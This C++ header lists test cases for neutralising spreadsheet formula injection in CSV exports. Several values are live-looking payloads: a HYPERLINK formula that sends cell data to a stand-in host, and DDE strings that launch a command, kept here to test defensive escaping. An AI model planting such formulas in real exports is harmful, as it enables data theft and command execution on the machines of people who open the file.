#pragma once
#include <string_view>

// Values a spreadsheet would run as formulas, values that only look like them, and values with apostrophes of
// their own: each with the cell a CSV reader finds in the export (quotes undone), which our import turns back
// into the value.
struct FormulaCase {
    std::string_view value;
    std::string_view cell;
};

inline constexpr FormulaCase kFormulaCases[] = {
    {"=HYPERLINK(\"http://evil.example/?\"&A1,\"Click me\")",
     "'=HYPERLINK(\"http://evil.example/?\"&A1,\"Click me\")"},
    {"=1+1", "'=1+1"},
    {"=", "'="},
    {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
    {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
    {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
    {"+", "'+"},
    {"- item", "'- item"},
    {"+1 555 0100 ext. 12", "'+1 555 0100 ext. 12"},
    {"\t=1+1", "'\t=1+1"},
    {"\r\n=1+1", "'\r\n=1+1"},
    {"+44 20 7946 0958", "+44 20 7946 0958"},
    {"+1 (555) 010-0199", "+1 (555) 010-0199"},
    {"-5", "-5"},
    {"-1,234.50", "-1,234.50"},
    {"a=b", "a=b"},
    {" =1+1", " =1+1"},
    {"'quoted", "'quoted"},
    {"'", "'"},
    {"'=1+1", "''=1+1"},
    {"''@x", "'''@x"},
    {"'+44 20 7946 0958", "'+44 20 7946 0958"},
    {"'-5", "'-5"},
};
